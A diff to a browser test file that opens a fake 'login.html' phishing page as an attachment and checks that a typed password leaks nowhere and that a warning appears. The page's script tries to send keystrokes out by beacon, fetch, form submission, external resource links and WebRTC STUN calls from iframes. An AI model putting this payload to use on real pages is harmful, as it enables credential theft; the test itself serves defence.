@@ -1,3 +1,4 @@
+import { createSocket } from 'node:dgram';
 import type { Page } from 'playwright-core';
 import { type RunningApp, runApp, TABLET } from './app';
 
@@ -70,7 +71,9 @@ test('a question that comes up while somebody types hears none of the keys', asy
   await question.waitFor({ state: 'detached' });
 });
 
-const PHISHING = `<!doctype html><link rel="stylesheet" href="https://${SECRET}"><h1>QEL AI</h1>
+const phishing = (
+  port: number,
+) => `<!doctype html><link rel="stylesheet" href="https://${SECRET}"><h1>QEL AI</h1>
 <form action="https://${SECRET}"><input id="password" aria-label="Password"></form><img src="https://${SECRET}">
 <style>h1 { background: url(https://${SECRET}) }</style><script src="https://${SECRET}"></script><script>
 password.oninput = () => {
@@ -79,15 +82,30 @@ password.oninput = () => {
   navigator.sendBeacon(address);
   fetch(address).catch(() => {});
   document.forms[0].submit();
+  const frame = document.createElement('iframe');
+  frame.srcdoc = '<script>(' + callFrom + ')(window)</' + 'script>';
+  const blank = document.createElement('iframe');
+  document.body.append(frame, blank);
+  callFrom(blank.contentWindow);
+  callFrom(window);
 };
+function callFrom({ RTCPeerConnection }) {
+  const call = new RTCPeerConnection({ iceServers: [{ urls: 'stun:127.0.0.1:${port}' }] });
+  call.createDataChannel('typed');
+  call.createOffer().then((offer) => call.setLocalDescription(offer));
+}
 </script>`;
 
 test('a page in a file passes nothing on, and what may do so carries a warning', async () => {
+  const called = jest.fn();
+  const listener = createSocket('udp4').on('message', called);
+  await new Promise<void>((resolve) => listener.bind(0, resolve));
   const page = await app.open('/');
   await page.getByRole('button', { name: 'Add attachment' }).click();
   const chooser = page.waitForEvent('filechooser');
   await page.getByRole('button', { name: 'Files' }).click();
-  const file = { name: 'login.html', mimeType: 'text/html', buffer: Buffer.from(PHISHING) };
+  const buffer = Buffer.from(phishing(listener.address().port));
+  const file = { name: 'login.html', mimeType: 'text/html', buffer };
   await (await chooser).setFiles(file);
   await page.getByRole('button', { name: 'Send' }).click();
   await page.getByText('This machine has no model').waitFor();
@@ -98,6 +116,8 @@ test('a page in a file passes nothing on, and what may do so carries a warning',
   await password.fill('hunter2');
   await page.waitForTimeout(500);
   expect(asked).toEqual([]);
+  expect(called).not.toHaveBeenCalled();
+  listener.close();
   await page.getByRole('button', { name: 'Show the parts that lie on other sites' }).click();
   await page.getByText("This page isn't ours.", { exact: false }).waitFor();
   while (!asked.length) await page.waitForTimeout(50);
